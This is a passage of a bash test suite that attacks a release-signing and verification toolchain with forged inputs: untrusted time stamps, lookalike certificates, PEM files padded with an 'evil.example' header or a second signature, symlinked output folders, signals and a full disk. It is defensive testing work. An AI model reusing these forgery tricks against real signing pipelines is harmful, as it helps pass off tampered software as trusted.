1|attach_signatures.sh refuses a .pem that holds two signatures in two forms|two_forms_in_one_file
2|--build is refused, whatever its folder holds, and the folder left as it was; a marker is no reason to trust a zip|build_folder_refused
4|two programs with two signers of one name are refused, without --signer|two_signers_across_programs
5|a forged name and commit reach the terminal escaped|control_characters_shown
6|a release time that is no number is refused, never advised|release_time_as_a_command
7|CXXFLAGS, LDFLAGS, ZIPOPT and others in the environment change no byte|flags_in_the_environment
8|without osslsigncode a signed release needs it, rather than being called forged|without_osslsigncode
9|sign_release.sh --out changes only the files it writes|other_files_kept
10|a payload under the time stamp's identifier or in the certificates is refused|payload_in_the_signature
11|two verifications at once both pass|two_verifications_at_once
12|a signal while a signature is checked gives one line and exit 1|signal_during_the_check
13|a failed build's log is kept where the line says|failed_build_keeps_its_log
14|a path CMake cannot take as DIR or TMPDIR: built in a scratch folder, shown escaped|paths_cmake_cannot_take
15|ZIPOPT changes nothing of the verdict|zip_options_in_the_environment
EOF

# What a hostile tester found in the program itself, each a case of its own.

# A time stamp from someone else's authority, which anyone can run: only --ca can vouch for one.
untrusted_time_stamp() {
  local dir="$forged/untrusted_stamp"
  rm -rf "$dir"
  QX17_SIGN_PASSWORD=$password packaging/sign_release.sh --pkcs12 "$pki/signer.p12" \
    --timestamp "$other_time_stamps" --out "$dir" "$unsigned" >/dev/null || return 1
  ran packaging/verify_release.sh --signer "$fingerprint" "$dir/$zip_name"
  refused_with "carries a time stamp, which only its authority can vouch for" || return 1
  ran packaging/verify_release.sh --signer "$fingerprint" \
    --ca "$pki/root.pem" "$dir/$zip_name"
  refused_with "or its time stamp's, does not lead to an authority in"
}

# A certificate that only takes the intermediate's name, with the payload it may carry.
lookalike_intermediate() {
  forgery lookalike_intermediate signed "is not signed by the one for" \
    resigned replace_certificate -- --signer FINGERPRINT
}

# Empty unsigned attributes, a byte-different signature with no payload.
empty_unsigned_attributes() {
  forgery empty_unsigned signed "carries an empty set of unsigned attributes" \
    resigned empty_unsigned -- --signer FINGERPRINT --ca AUTHORITY
}

# A certificate for time stamps is no certificate for signing code.
signed_by_a_time_stamp_certificate() {
  rm -rf "$forged/wrong_purpose"
  ran packaging/sign_release.sh --certs "$pki/time_stamps.pem" --key "$pki/time_stamps.key" \
    --out "$forged/wrong_purpose" "$unsigned"
  refused_with "is not one for signing code" && [ ! -e "$forged/wrong_purpose" ]
}

# Any signal that would end the program gives its one line, during a check and during the swap.
other_signals() {
  local stand_in
  stand_in=$(signalling_stand_in openssl -verify USR1)
  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
  refused_with "stopped by SIGUSR1; nothing was changed" || return 1
  left_as_it_is usr1_while_the_new_files_go_in 1 new \
    "stopped by SIGUSR1; the new files are in place all the same" "at renameat USR1" -- \
    sign_as_publisher
}

# A tool that is there but fails is named, with its reason, never taken for a forgery.
failing_tool() {
  local stand_in="$forged/failing_osslsigncode"
  rm -rf "$stand_in"
  mkdir -p "$stand_in"
  printf '#!/bin/sh\necho "osslsigncode stand-in: cannot go on"\nexit 127\n' >"$stand_in/osslsigncode"
  chmod +x "$stand_in/osslsigncode"
  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
  refused_with "osslsigncode could not put a signature on a program: osslsigncode stand-in: cannot go on"
}

# A full TMPDIR: the line still says why the build could not go on.
full_scratch() {
  local disk="$forged/full_scratch"
  rm -rf "$disk"
  mkdir -p "$disk"
  code=0
  # shellcheck disable=SC2016 # the script runs in the new namespace, with its own arguments
  unshare --mount --propagation private -- "$BASH" -c '
    mount -t tmpfs -o size=256k qx17-full-scratch "$1" &&
      head -c $(($(df --output=avail -B1 "$1" | tail -n 1) - 4096)) /dev/zero >"$1/filler"
    TMPDIR=$1 packaging/verify_release.sh "$2"' _ "$disk" "$signed" \
    >"$forged/case.out" 2>"$forged/case.err" || code=$?
  sed 's/^/  /' "$forged/case.err"
  refused_with "No space left on device"
}

# A published signature's PEM holds its base64 between its marker lines and nothing else: no
# header, no second signature after the padding.
pem_with_more() {
  local dir="$forged/pem_more" how
  for how in header after_padding; do
    rm -rf "$dir"
    cp -R "$out/signed/signatures" "$dir"
    case $how in
      header) sed -i '1a Comment: http://evil.example' "$dir/64-bit/qx17_701.exe.pem" ;;
      after_padding)
        sed -i '$d' "$dir/64-bit/qx17_701.exe.pem"
        sed -n '2,$p' "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" >>"$dir/64-bit/qx17_701.exe.pem"
        ;;
    esac
    ran packaging/attach_signatures.sh "$dir" "$forged/pem_more_out"
    refused_with "is not one PKCS#7 signature in PEM, and nothing else" &&
      [ ! -e "$forged/pem_more_out" ] || return 1
  done
}

# The signer's fingerprint comes before anything the certificate's maker chose.
fingerprint_first() {
  ran packaging/verify_release.sh "${trust[@]}" "$signed"
  passed && grep -qF "32-bit/qx17_701.exe: signed by the certificate SHA-256 $fingerprint, issued to " \
    "$forged/case.out"
}

# build_release.sh prints the zip's path as it is, for a script to use.
path_as_it_is() {
  local zip
  rm -rf "$forged/back\\slash"
  zip=$(packaging/build_release.sh "$forged/back\\slash") && [ -f "$zip" ] &&
    cmp "$zip" "$unsigned"
}

# Values that no zip or process can hold are refused in one line.
values_out_of_range() {
  ran env SOURCE_DATE_EPOCH=9999999999 packaging/pack_release.sh "$built_programs" "$forged/x.zip"
  refused_with "lies before 1980 or after 2107" || return 1
  ran env QX17_SIGN_PASSWORD_FD=abc packaging/sign_release.sh --pkcs12 "$pki/signer.p12" \
    --out "$forged/fd" "$unsigned"
  refused_with "QX17_SIGN_PASSWORD_FD names no pipe" || return 1
  cat "$pki/root.pem" "$pki/root.key" >"$forged/authority_and_key.pem"
  ran packaging/verify_release.sh --ca "$forged/authority_and_key.pem" "$signed"
  refused_with "holds no certificate in PEM"
}

# Links inside OUT are not followed: the signatures of another product stay as they are.
linked_signatures_folder() {
  local dir="$forged/linked"
  rm -rf "$dir"
  mkdir -p "$dir/out" "$dir/other_product/32-bit"
  echo "theirs" >"$dir/other_product/32-bit/qx17_701.exe.pem"
  ln -s ../other_product "$dir/out/signatures"
  ran sign_as_publisher --out "$dir/out" "$unsigned"
  refused_with "'signatures' is a symbolic link" &&
    [ "$(cat "$dir/other_product/32-bit/qx17_701.exe.pem")" = theirs ] &&
    [ ! -e "$dir/other_product/64-bit" ] && [ "$(ls -A "$dir/out")" = signatures ]
}

while IFS='|' read -r name function; do
  check_once "$name" "$function"
done <<'EOF2'
a time stamp of someone else's authority counts only where --ca vouches for it|untrusted_time_stamp
a certificate that takes the intermediate's name is refused|lookalike_intermediate
an empty set of unsigned attributes is refused|empty_unsigned_attributes
a certificate for time stamps signs no release|signed_by_a_time_stamp_certificate
SIGUSR1 gives its one line too, and waits while the new files go in|other_signals
an osslsigncode that fails is named with its reason|failing_tool
a full TMPDIR still says why|full_scratch
a PEM with a header or more after its padding is refused|pem_with_more
a signer's fingerprint comes before its subject|fingerprint_first
build_release.sh prints its zip's path as it is|path_as_it_is
a release time past 2107, a password descriptor that is none, a key in --ca: one line each|values_out_of_range
a link in the output folder is not followed|linked_signatures_folder
EOF2
